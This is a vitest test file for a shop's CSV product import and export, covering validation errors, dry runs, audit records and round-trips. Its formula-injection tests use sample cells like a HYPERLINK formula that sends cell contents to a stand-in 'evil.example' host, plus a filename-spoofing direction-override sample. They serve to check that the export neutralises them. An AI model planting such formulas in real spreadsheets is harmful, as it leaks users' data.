import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { bumpCatalogueVersion, catalogueVersion } from '../src/db/repositories/catalogue.ts';
import { HttpError } from '../src/errors.ts';
import { auditEntries, type Actor } from '../src/owner/audit.ts';
import { parseCsv } from '../src/owner/csv.ts';
import { applyImport, exportCsv, IMPORT_MAX_ROWS, previewImport } from '../src/owner/product-import.ts';
import { APP_TOKEN, startTestShop, type TestShop } from './helpers.ts';

const OWNER: Actor = { staffId: 1, name: 'Selin Owner' };
let shop: TestShop;
beforeAll(async () => {
  shop = await startTestShop({ catalogueCheckMs: 0 });
});
afterAll(() => shop?.close());

const utf8 = (text: string) => new TextEncoder().encode(text);

async function refusal(promise: Promise<unknown>): Promise<HttpError> {
  const err = await promise.then(
    () => null,
    (e: unknown) => e,
  );
  expect(err).toBeInstanceOf(HttpError);
  return err as HttpError;
}

const snapshot = async () => ({
  version: await catalogueVersion(shop.shop.db),
  products: await shop.shop.db.selectFrom('products').selectAll().orderBy('id').execute(),
});

describe('the CSV import', () => {
  it('refuses files it cannot read as a whole, saying why', async () => {
    // "Süt" in Windows Turkish: ü is 0xFC, not UTF-8.
    const windows = Buffer.concat([
      Buffer.from('id,name\n1,Ekmek\n2,S'),
      Buffer.from([0xfc, 0x74, 0xfd]),
      Buffer.from('\n'),
    ]);
    const cases: [string, Uint8Array, RegExp][] = [
      ['Windows Turkish bytes', windows, /Line 3 is not UTF-8 text \(it looks like Windows Turkish\)/],
      ['UTF-16', Buffer.from('\ufeffid,name\n', 'utf16le'), /UTF-16/],
      ['no id column', utf8('name,price\nElma,10\n'), /no id column/],
      ['an unknown column', utf8('id,nmae\n1,Elma\n'), /Unknown column "nmae"/],
      ['a column twice', utf8('id,price,price\n1,2,3\n'), /"price" appears twice/],
      ['a quote never closed', utf8('id,name\n1,"Elma\n'), /never closed/],
      ['nothing', utf8(''), /empty/],
    ];
    for (const [name, bytes, reason] of cases) {
      const err = await refusal(previewImport(shop.shop.db, bytes, 'en'));
      expect(err.statusCode, name).toBe(400);
      expect(err.message, name).toMatch(reason);
    }
  });

  it('reads up to 50,000 rows and refuses a file with more', async () => {
    const file = (rows: number) => utf8(`id,name\n${',x\n'.repeat(rows)}`);
    const most = await previewImport(shop.shop.db, file(IMPORT_MAX_ROWS));
    expect(most.rows).toHaveLength(IMPORT_MAX_ROWS);
    const err = await refusal(previewImport(shop.shop.db, file(IMPORT_MAX_ROWS + 1)));
    expect([err.statusCode, err.message]).toEqual([400, 'Dosyada 50000 satırdan fazlası var.']);
  });

  it('shows every row’s change and error in the dry run and writes nothing', async () => {
    const before = await snapshot();
    const file = [
      'id,name,category_id,quantity,unit,price,list_price,stock',
      '1,,1,1,kg,20.00,20.00,5', // empty name
      '2,Domates,1,1,kg,abc,30,5', // bad price
      '3,Salatalık,1,1,kg,30.00,20.00,5', // list price below price
      '999999,Yok,1,1,kg,10,10,1', // no such product
      '4,Biber,1,1,kg,10', // fields missing
      '5,Patlıcan,1,1,kg,12.50,15.00,7',
      '5,Patlıcan,1,1,kg,13.50,15.00,7', // duplicate id
      ',Yeni Ürün,1,500,g,"9,90",,12', // new, decimal comma in quotes
      ',Kategorisiz,77,1,adet,5,5,1', // no such category
    ].join('\n');
    const preview = await previewImport(shop.shop.db, utf8(file), 'en');
    const byLine = new Map(preview.rows.map((r) => [r.line, r]));
    const expectations: [number, string, RegExp | null][] = [
      [2, 'error', /name is empty/],
      [3, 'error', /price "abc" is not an amount/],
      [4, 'error', /list price is below the price/],
      [5, 'error', /no product 999999/],
      [6, 'error', /6 fields; the header has 8/],
      [7, 'error', /also on line 8/],
      [8, 'error', /also on line 7/],
      [9, 'create', null],
      [10, 'error', /no category 77/],
    ];
    for (const [line, action, reason] of expectations) {
      const row = byLine.get(line)!;
      expect(row.action, `line ${line}`).toBe(action);
      if (reason) expect(row.errors?.join(' | '), `line ${line}`).toMatch(reason);
    }
    expect(preview.counts).toEqual({ create: 1, update: 0, unchanged: 0, error: 8 });
    expect(await snapshot()).toEqual(before);

    // Confirmed with its errors: still nothing written.
    const err = await refusal(applyImport(shop.shop, OWNER, utf8(file), preview.digest));
    expect(err.message).toBe('8 satırda hata var; hiçbir şey yazılmadı.');
    expect(await snapshot()).toEqual(before);
  });

  it('writes a clean file in one go, stamps each change, and only as its dry run showed', async () => {
    const file = [
      'id;price;stock;hidden', // semicolons and decimal commas, as Turkish spreadsheets save
      '1;21,50;40;0',
      '2;18,00;0;1',
      '3;' + '',
    ].join('\r\n');
    const partial = await previewImport(shop.shop.db, utf8(file), 'en');
    expect(partial.rows.find((r) => r.line === 4)?.errors?.[0]).toMatch(/2 fields; the header has 4/);

    const clean = file.split('\r\n').slice(0, 3).join('\r\n');
    const preview = await previewImport(shop.shop.db, utf8(clean));
    expect(preview.counts).toMatchObject({ update: 2, error: 0 });
    expect(preview.rows[0].changes).toMatchObject({
      price: [expect.any(Number), 2150],
      stock: [expect.any(Number), 40],
    });

    // Another change lands between the dry run and the confirmation: refused, nothing written.
    await shop.shop.db.updateTable('products').set({ stock: 41 }).where('id', '=', 1).execute();
    const stale = await refusal(applyImport(shop.shop, OWNER, utf8(clean), preview.digest));
    expect(stale.statusCode).toBe(409);
    await shop.shop.db.updateTable('products').set({ stock: 39 }).where('id', '=', 1).execute();

    const fresh = await previewImport(shop.shop.db, utf8(clean));
    const version = await catalogueVersion(shop.shop.db);
    expect(await applyImport(shop.shop, OWNER, utf8(clean), fresh.digest)).toMatchObject({ update: 2 });
    const rows = await shop.shop.db
      .selectFrom('products')
      .selectAll()
      .where('id', 'in', [1, 2])
      .orderBy('id')
      .execute();
    expect(rows.map((r) => [r.price, r.stock, r.hidden])).toEqual([
      [2150, 40, 0],
      [1800, 0, 1],
    ]);
    expect(await catalogueVersion(shop.shop.db)).toBe(version + 1);
    const audit = await auditEntries(shop.shop.db, { what: 'product', who: 'Selin' });
    expect(
      audit
        .slice(0, 2)
        .map((a) => a.subject)
        .sort(),
    ).toEqual(['Domates 1 kg', 'Salatalık 1 kg']);
    expect(audit[0].before).toMatchObject({ hidden: false });
  });

  it('reads its own export back as unchanged, names and all', async () => {
    await shop.shop.db
      .updateTable('products')
      .set({ name: 'Köy "Special", Süt; İnek', description: 'iki\nsatır' })
      .where('id', '=', 5)
      .execute();
    const csv = await exportCsv(shop.shop.db);
    expect(csv.startsWith('\ufeffid,name,description,category_id,')).toBe(true);
    const preview = await previewImport(shop.shop.db, utf8(csv));
    const total = (await shop.shop.db.selectFrom('products').select('id').execute()).length;
    expect(preview.counts).toEqual({ create: 0, update: 0, unchanged: total, error: 0 });
  });
});

describe('cells a spreadsheet would run', () => {
  it('are exported as text after an apostrophe and read back to the same text', async () => {
    const texts: [string, string][] = [
      ['=HYPERLINK("http://evil.example/?x="&A1,"click")', 'düz'],
      ['+SUM(1;2)', '-2+3'],
      ['@cmd', "'=zaten kaçışlı"],
      ["'Tis bir ad", '=1+1\nikinci satır'],
    ];
    const ids = [11, 12, 13, 14];
    for (const [i, [name, description]] of texts.entries())
      await shop.shop.db
        .updateTable('products')
        .set({ name, description })
        .where('id', '=', ids[i])
        .execute();

    const csv = await exportCsv(shop.shop.db);
    const { records } = parseCsv(csv.slice(1));
    const cells = new Map(records.map((r) => [r.fields[0], r.fields.slice(1, 3)]));
    expect(ids.map((id) => cells.get(String(id)))).toEqual([
      ['\'=HYPERLINK("http://evil.example/?x="&A1,"click")', 'düz'],
      ["'+SUM(1;2)", "'-2+3"],
      ["'@cmd", "''=zaten kaçışlı"],
      ["'Tis bir ad", "'=1+1\nikinci satır"],
    ]);
    // No other cell of the whole file starts a formula.
    for (const r of records) for (const f of r.fields) expect(f).not.toMatch(/^[=+\-@\t\r]/);

    const stored = await shop.shop.db
      .selectFrom('products')
      .select(['name', 'description'])
      .where('id', 'in', ids)
      .orderBy('id')
      .execute();
    expect(stored.map((p) => [p.name, p.description])).toEqual(texts);
    const again = await previewImport(shop.shop.db, utf8(csv));
    expect(again.counts).toMatchObject({ update: 0, create: 0, error: 0 });
    await applyImport(shop.shop, OWNER, utf8(csv), again.digest);
    expect(await exportCsv(shop.shop.db)).toBe(csv);

    // A hand-written file's formula is stored as the text it is, and leaves inert.
    const typed = 'id,name\n15,"=HYPERLINK(""http://evil.example/"",""x"")"\n';
    await applyImport(shop.shop, OWNER, utf8(typed), (await previewImport(shop.shop.db, utf8(typed))).digest);
    expect((await exportCsv(shop.shop.db)).split('\r\n').find((l) => l.startsWith('15,'))).toMatch(
      /^15,"'=HYPERLINK\(""http/,
    );
  });
});

describe('the stored-text rule in the import', () => {
  it('refuses controls, DEL and direction overrides, naming the column; line breaks only in descriptions', async () => {
    const cases: [string, string, string | null][] = [
      ['name', 'Süt\u0085', 'name holds control characters.'],
      ['name', 'Süt \u009b31m', 'name holds control characters.'],
      ['name', 'Süt\u202egnp.exe', 'name holds control characters.'],
      ['name', 'Süt\u2066x\u2069', 'name holds control characters.'],
      ['name', 'Sü\u001bt', 'name holds control characters.'],
      ['name', 'Sü\u007ft', 'name holds control characters.'],
      ['unit', 'k\ng', 'unit holds control characters.'],
      ['description', 'iki\r\nsatır\tve sekme', null],
      ['description', 'zil\u0007', 'description holds control characters.'],
      ['description', 'ters \u202d', 'description holds control characters.'],
    ];
    for (const [column, value, error] of cases) {
      const file = `id,${column}\n1,"${value}"\n`;
      const [row] = (await previewImport(shop.shop.db, utf8(file), 'en')).rows;
      expect(row.errors ?? null, `${column} ${JSON.stringify(value)}`).toEqual(error ? [error] : null);
    }
  });
});

describe('a catalogue of thousands', () => {
  it('reaches the app whole and in list order after a big import', async () => {
    const lines = ['id,name,category_id,quantity,unit,price,stock'];
    for (let i = 0; i < 4100; i++) lines.push(`,Toplu Ürün ${i},${(i % 3) + 1},1,adet,9.90,3`);
    const file = utf8(lines.join('\n'));
    const preview = await previewImport(shop.shop.db, file);
    expect(preview.counts.create).toBe(4100);
    await applyImport(shop.shop, OWNER, file, preview.digest);
    // Many equal places in the list: the pages must neither skip nor repeat a product.
    await shop.shop.db
      .updateTable('products')
      .set((eb) => ({ sort: eb('id', '%', 4) }))
      .execute();
    await bumpCatalogueVersion(shop.shop.db);
    const expected = await shop.shop.db
      .selectFrom('products')
      .select(['id', 'category_id'])
      .where('hidden', '=', 0)
      .orderBy('sort')
      .orderBy('id')
      .execute();
    for (const category of [1, 2, 3]) {
      const { json } = await shop.post('categoryfilter', {
        token: APP_TOKEN,
        user_id: '',
        categoryname: '',
        category,
      });
      const got = (json.CateFilterData as { id: number }[]).map((p) => p.id);
      expect(got).toEqual(expected.filter((p) => p.category_id === category).map((p) => p.id));
    }
  });
});
